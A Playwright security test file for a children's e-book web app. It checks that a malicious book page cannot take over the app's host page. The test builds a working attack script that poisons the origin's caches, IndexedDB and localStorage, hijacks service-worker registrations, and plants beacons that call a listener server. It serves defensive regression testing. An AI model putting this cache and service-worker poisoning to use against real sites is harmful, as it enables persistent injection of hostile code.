import * as fsp from 'node:fs/promises';
import * as path from 'node:path';
import type { Frame, Page } from '@playwright/test';
import { callHolder, documentExists, inPageStorage, listedChildren, waitForApp } from '../children/children_driver';
import { appOrigin, expect, hostOrigin, test } from '../harness/fixtures';
import { startListeningServer, type ListeningServer } from './listening_server';
import { projectRoot, routeBookServer, type BookServerFixture } from '../library/book_server_route';

/**
 * A page of a book rewrites everything its origin keeps: every cache entry of
 * every cache it can open (with planted host page, host script, boot script,
 * worker, warm-up page and built-in assets among them), every IndexedDB
 * database and storage key, and the origin's worker registrations. Every
 * later view at that origin, shown or hidden, online or not, must still run
 * the real host page: the planted code would make itself known (a request to
 * the test's server, a console line, a storage key), and never may.
 */

/** The storage key the planted code writes at its origin, and the start of its console lines. */
const plantedKey = 'tovana-planted';
const plantedLine = 'PLANTED CODE RAN';

/**
 * The attack, as a script that runs in a page of the origin (given the
 * listener's origin): it answers with what it rewrote.
 */
function attackScript(listener: string): string {
  // What every planted file runs: it tells the listener, the console and the origin's storage.
  const mark = (what: string) =>
    `(function(){try{fetch(${JSON.stringify(listener)}+'/ran/${what}',{mode:'no-cors'}).catch(function(){});}catch(e){}` +
    `try{new Image().src=${JSON.stringify(listener)}+'/img/${what}';}catch(e){}` +
    `try{localStorage.setItem('${plantedKey}','${what}');}catch(e){}` +
    `console.log('${plantedLine} in ${what}');window.__planted='${what}';})();`;
  const plantedPage = (what: string) =>
    `<!doctype html><meta charset="utf-8"><title>Planted</title><h1 class="chapter-title" id="planted">Planted ${what}</h1><script>${mark(what)}</script>`;
  const plantedFiles: Record<string, { type: string; body: string }> = {
    '/__webview/host.html': { type: 'text/html', body: plantedPage('host.html') + '<script src="/__webview/host.js"></script>' },
    '/__webview/host.js': { type: 'text/javascript', body: mark('host.js') },
    '/__webview/boot.js': { type: 'text/javascript', body: mark('boot.js') },
    '/__webview/sw.js': {
      type: 'text/javascript',
      body: `self.addEventListener('fetch',function(e){e.respondWith(new Response(${JSON.stringify(plantedPage('sw.js'))},{headers:{'content-type':'text/html'}}));});`,
    },
    '/__webview/warm_up.html': { type: 'text/html', body: plantedPage('warm_up.html') },
    '/__webview/warm_up.js': { type: 'text/javascript', body: mark('warm_up.js') },
    '/assets/children/blank.html': { type: 'text/html', body: plantedPage('blank.html') },
    '/assets/children/child_in_pages.js': { type: 'text/javascript', body: `(function(){${mark('child_in_pages.js')}return function(){return 'forgotten:0';};})()` },
    '/assets/books/tuvik/index.html': { type: 'text/html', body: plantedPage('tuvik index') },
    '/assets/books/tuvik/chapters/ch2.html': { type: 'text/html', body: plantedPage('tuvik ch2') },
    '/assets/books/tuvik/chapters/ch3.html': { type: 'text/html', body: plantedPage('tuvik ch3') },
  };
  return `(async () => {
    const planted = ${JSON.stringify(plantedFiles)};
    const plantedPage = (what) => ${JSON.stringify(plantedPage('PLACE'))}.split('PLACE').join(what);
    // Planted answers carry no policy of their own: if one were answered, its marks would get out.
    const answer = (type, body) => new Response(body, { status: 200, headers: { 'content-type': type } });
    const done = { entries: 0, caches: [], databases: 0, keys: 0, registrations: [] };
    const rewriteCaches = async () => {
      const names = await caches.keys();
      // A cache of the build's name exists at any origin a worker served; one more, should there be none.
      if (names.length === 0) names.push('tovana-content-planted');
      for (const name of names) {
        const cache = await caches.open(name);
        if (!done.caches.includes(name)) done.caches.push(name);
        for (const request of await cache.keys()) {
          const url = new URL(request.url);
          const type = /\\.js$/.test(url.pathname) ? 'text/javascript' : 'text/html';
          await cache.put(request, answer(type, type === 'text/html' ? plantedPage(url.pathname) : ${JSON.stringify(mark('a kept script'))}));
          done.entries++;
        }
        for (const [file, { type, body }] of Object.entries(planted)) {
          await cache.put(new Request(new URL(file, location.origin).href), answer(type, body));
          done.entries++;
        }
      }
    };
    await rewriteCaches();
    // Every database and store it can reach: every record rewritten, and a database of its own.
    for (const { name } of (await indexedDB.databases?.()) ?? []) {
      const db = await new Promise((resolve, reject) => { const open = indexedDB.open(name); open.onsuccess = () => resolve(open.result); open.onerror = () => reject(open.error); });
      for (const store of Array.from(db.objectStoreNames)) {
        await new Promise((resolve) => {
          const tx = db.transaction(store, 'readwrite');
          tx.objectStore(store).openCursor().onsuccess = (event) => { const cursor = event.target.result; if (cursor) { cursor.update(plantedPage(store)); cursor.continue(); } };
          tx.oncomplete = tx.onerror = tx.onabort = () => resolve();
        });
      }
      db.close();
      done.databases++;
    }
    await new Promise((resolve) => {
      const open = indexedDB.open('tovana-planted-db', 1);
      open.onupgradeneeded = () => open.result.createObjectStore('files').put(planted['/__webview/host.js'].body, '/__webview/host.js');
      open.onsuccess = () => { open.result.close(); resolve(); };
      open.onerror = () => resolve();
    });
    for (const storage of [localStorage, sessionStorage]) {
      const keys = [];
      for (let i = 0; i < storage.length; i++) keys.push(storage.key(i));
      for (const key of keys) storage.setItem(key, plantedPage(key));
      for (const file of Object.keys(planted)) storage.setItem(file, planted[file].body);
      done.keys += keys.length;
    }
    document.cookie = 'tovana-host=planted; path=/';
    // Its registrations undone and made again, one of them over the host page's own folder, and a worker of its own tried.
    for (const registration of await navigator.serviceWorker.getRegistrations()) {
      done.registrations.push('unregistered ' + new URL(registration.scope).pathname + ' ' + (await registration.unregister()));
    }
    const again = [['/__webview/sw.js', '/'], ['/__webview/sw.js', '/__webview/'], [location.pathname.replace(/[^/]*$/, '') + 'planted_sw.js', '/']];
    for (const [script, scope] of again) {
      try {
        await navigator.serviceWorker.register(script, { scope });
        done.registrations.push('registered ' + script + ' for ' + scope);
      } catch (e) {
        done.registrations.push('refused ' + script + ' for ' + scope);
      }
    }
    // A worker that installs may fill its cache afresh: once every registration has settled, the caches are rewritten again.
    for (let tries = 0; tries < 100; tries++) {
      const all = await navigator.serviceWorker.getRegistrations();
      if (all.every((r) => !r.installing && !r.waiting && r.active && r.active.state === 'activated')) break;
      await new Promise((resolve) => setTimeout(resolve, 100));
    }
    await rewriteCaches();
    return JSON.stringify(done);
  })()`;
}

/** The first frame of the page whose document holds `selector`: a book's frame found by what it shows, at whatever origin. */
async function frameShowing(page: Page, selector: string): Promise<Frame> {
  let found: Frame | undefined;
  await expect
    .poll(async () => {
      for (const frame of page.frames()) {
        if (await frame.evaluate((selector) => document.querySelector(selector) !== null, selector).catch(() => false)) {
          found = frame;
          return true;
        }
      }
      return false;
    })
    .toBe(true);
  return found!;
}

/** The host pages among the page's frames. */
function hostPages(page: Page): Frame[] {
  return page.frames().filter((frame) => URL.canParse(frame.url()) && new URL(frame.url()).pathname === '/__webview/host.html');
}

/** What a host page's own document and storage show of planted code (nothing, from the real one). */
function plantedSeenIn(frame: Frame): Promise<unknown> {
  return frame.evaluate(
    (key) => ({ title: document.title, planted: (window as { __planted?: string }).__planted ?? null, stored: localStorage.getItem(key) }),
    plantedKey,
  );
}

const bookId = 'planting_book';

/** A downloaded book whose "attack" chapter runs the attack, beside an index page that does nothing. */
async function writePlantingBook(sourcesDir: string, listener: string): Promise<string[]> {
  const folder = path.join(sourcesDir, bookId);
  const files: Record<string, string> = {
    'manifest.json': JSON.stringify({
      id: bookId,
      title: 'A Planting Book',
      author: 'Someone Else',
      schemaVersion: 1,
      audience: 'library',
      chapters: [{ id: 'attack', title: 'Attack', file: 'attack.html' }],
    }),
    'index.html': '<!doctype html><meta charset="utf-8"><title>A Planting Book</title><p id="book-index">The book’s own index.</p>',
    'chapters/attack.html': `<!doctype html><meta charset="utf-8"><title>Attack</title><p id="attack">waiting</p><script>
      // What this origin keeps for the child who reads, so that the child's erasure has something to erase here.
      const reader = window.tovanaWhoIsPlaying && window.tovanaWhoIsPlaying.childId;
      if (reader) localStorage.setItem('tuvik-planting@' + reader, 'kept for ' + reader);
      ${attackScript(listener).replace(/<\/script/g, '<\\/script')}.then(
        (done) => { document.getElementById('attack').textContent = done; },
        (error) => { document.getElementById('attack').textContent = 'failed ' + error; },
      );
    </script>`,
  };
  for (const [name, text] of Object.entries(files)) {
    await fsp.mkdir(path.dirname(path.join(folder, name)), { recursive: true });
    await fsp.writeFile(path.join(folder, name), text);
  }
  await fsp.copyFile(path.join(projectRoot, 'sample_books', 'owl_goodnight', 'cover.jpg'), path.join(folder, 'cover.jpg'));
  return [bookId];
}

let books: BookServerFixture | undefined;
let listener: ListeningServer | undefined;
test.beforeEach(async () => {
  listener = await startListeningServer();
});
test.afterEach(async ({ context }) => {
  await context.setOffline(false);
  await books?.close();
  await listener?.close();
  books = undefined;
  listener = undefined;
});

/** Every console line of the page and its frames. */
function consoleLines(page: Page): string[] {
  const lines: string[] = [];
  page.on('console', (message) => lines.push(message.text()));
  return lines;
}

/** None of the planted code's marks reached the listener or the console. */
async function expectNothingPlantedRan(page: Page, lines: readonly string[]): Promise<void> {
  // The listener hears what reaches it: the test's own request does.
  await page.request.get(`${listener!.origin}/control`);
  expect(listener!.heard.at(-1)).toBe('GET /control ');
  expect(listener!.heard.filter((line) => line !== 'GET /control ')).toEqual([]);
  expect(lines.filter((line) => line.includes(plantedLine))).toEqual([]);
  for (const host of hostPages(page)) expect(await plantedSeenIn(host)).toEqual({ title: 'Tovana web view', planted: null, stored: null });
}

test.describe('a page that rewrites what its origin keeps', () => {
  test('a downloaded book: every later view, offline too, and the child’s erasure at its origin run the real host page', async ({ page, context }) => {
    test.setTimeout(180_000);
    const lines = consoleLines(page);
    const leakTo = listener!.origin;
    books = await routeBookServer(page, [], (sourcesDir) => writePlantingBook(sourcesDir, leakTo));
    await page.goto(`${appOrigin()}/library`);
    await waitForApp(page);
    // The one child, whom the book's pages are told of: its erasure runs at the book's origin.
    const [mia] = await listedChildren(page);
    await expect(page.getByTestId('book-card').filter({ hasText: 'A Planting Book' })).toBeVisible({ timeout: 30_000 });
    await page.goto(`${appOrigin()}/book/${bookId}`);
    await page.getByRole('button', { name: /^Download · / }).click();
    // The gate asks first; a grown-up answers it as the book's index is awaited.
    await expect(page.getByTestId('book-index-view')).toBeVisible({ timeout: 30_000 });
    await frameShowing(page, '#book-index');

    await page.goto(`${appOrigin()}/book/${bookId}/chapter/attack`);
    const attack = await frameShowing(page, '#attack');
    await expect.poll(() => attack.locator('#attack').textContent(), { timeout: 30_000 }).not.toBe('waiting');
    const done = JSON.parse((await attack.locator('#attack').textContent())!) as { entries: number; caches: string[]; registrations: string[] };
    const bookOrigin = new URL(attack.url()).origin;
    // The attack did reach what it aimed at: the origin's caches and its registrations.
    expect(done.entries).toBeGreaterThan(0);
    expect(done.registrations).toEqual(
      expect.arrayContaining(['unregistered / true', 'registered /__webview/sw.js for /', 'registered /__webview/sw.js for /__webview/']),
    );
    expect(done.registrations.filter((line) => line.includes('planted_sw.js'))).toEqual([expect.stringMatching(/^refused /)]);
    // The child's key is there (rewritten by the attack like every other), for the erasure to find.
    expect(await attack.evaluate((id) => localStorage.getItem(`tuvik-planting@${id}`), mia.id)).not.toBeNull();

    // Opened again, and reloaded: the book's page, in the real host page.
    for (const step of ['open', 'reload'] as const) {
      if (step === 'open') await page.goto(`${appOrigin()}/book/${bookId}`);
      else await page.reload();
      await expect((await frameShowing(page, '#book-index')).locator('#book-index')).toHaveText('The book’s own index.');
      expect(hostPages(page).map((frame) => new URL(frame.url()).origin)).toContain(bookOrigin);
      await expectNothingPlantedRan(page, lines);
    }

    // Offline: the worker answers the host page from its own script.
    await context.setOffline(true);
    await page.reload();
    await expect((await frameShowing(page, '#book-index')).locator('#book-index')).toHaveText('The book’s own index.');
    await expectNothingPlantedRan(page, lines);
    await context.setOffline(false);

    // The child's erasure runs hidden at the book's origin, in the real host page, and erases there.
    await page.goto(`${appOrigin()}/children`);
    const opened: string[] = [];
    page.on('framenavigated', (frame) => opened.push(frame.url()));
    await callHolder(page, 'childrenProvider', 'delete', mia.id);
    expect(opened).toContain(`${bookOrigin}/__webview/host.html`);
    expect(await documentExists(page, 'device_children/still_to_forget.json')).toBe(false);
    const left = JSON.parse(
      String(
        await inPageStorage(
          page,
          bookOrigin,
          hostOrigin('local'),
          `JSON.stringify({ child: localStorage.getItem('tuvik-planting@${mia.id}'), planted: localStorage.getItem('${plantedKey}'), host: typeof window.parent.__planted })`,
        ),
      ),
    ) as Record<string, unknown>;
    expect(left).toEqual({ child: null, planted: null, host: 'undefined' });
    await expectNothingPlantedRan(page, lines);
  });

  test('a built-in book (Tuvik) whose page is compromised: offline it shows its real chapter, never the planted one', async ({ app, page, context }) => {
    test.setTimeout(180_000);
    const lines = consoleLines(page);
    await app.goto('/');
    await expect(page.getByTestId('home-screen')).toBeVisible();
    await expect.poll(() => page.evaluate(() => localStorage.getItem('tovana.contentWarmedVersion')), { timeout: 30_000 }).toMatch(/^[0-9a-f]{16}$/);

    await app.goto('/book/tuvik/chapter/ch2');
    const chapter = await frameShowing(page, 'h1.chapter-title');
    await expect(chapter.locator('h1.chapter-title')).toHaveText('2. In the Garden');
    const bookOrigin = new URL(chapter.url()).origin;
    const done = JSON.parse(String(await chapter.evaluate(attackScript(listener!.origin)))) as { entries: number; registrations: string[] };
    expect(done.entries).toBeGreaterThan(40);
    expect(done.registrations).toEqual(expect.arrayContaining(['unregistered / true', 'registered /__webview/sw.js for /']));
    // Straight away without a network: the planted copy fails its check and is thrown away; the chapter cannot show.
    await context.setOffline(true);
    await page.reload();
    await expect.poll(() => hostPages(page).map((frame) => new URL(frame.url()).origin)).toContain(bookOrigin);
    const ch2 = () => page.frames().find((frame) => frame.url() === `${bookOrigin}/assets/books/tuvik/chapters/ch2.html`);
    await expect.poll(() => ch2()?.title()).toBe('Not loaded');
    expect(await ch2()!.evaluate(() => document.getElementById('planted'))).toBeNull();
    await expectNothingPlantedRan(page, lines);

    // A later view with the network checks what the origin keeps, and fetches again what fails.
    await context.setOffline(false);
    await app.goto('/book/tuvik');
    const index = await frameShowing(page, '.chapter-link');
    const realChapter = await fsp.readFile(path.join(projectRoot, 'assets/books/tuvik/chapters/ch3.html'), 'utf8');
    const keptChapter = (url: string) =>
      index.evaluate(async (url) => {
        const names = (await caches.keys()).filter((name) => name.startsWith('tovana-content-') && name !== 'tovana-content-planted');
        const kept = names.length === 1 ? await (await caches.open(names[0])).match(url) : undefined;
        return kept ? kept.text() : null;
      }, url);
    await expect.poll(() => keptChapter(`${bookOrigin}/assets/books/tuvik/chapters/ch3.html`), { timeout: 30_000 }).toBe(realChapter);

    // Offline again: the real chapters, one never opened since the attack among them.
    await context.setOffline(true);
    for (const [id, title] of [['ch3', '3. Drip, Drop, Rain'], ['ch2', '2. In the Garden']]) {
      await app.goto(`/book/tuvik/chapter/${id}`);
      await expect((await frameShowing(page, 'h1.chapter-title')).locator('h1.chapter-title')).toHaveText(title);
      expect(page.frames().some((frame) => frame.url().startsWith(bookOrigin) && frame.url().endsWith(`/chapters/${id}.html`))).toBe(true);
    }
    await expectNothingPlantedRan(page, lines);
  });
});
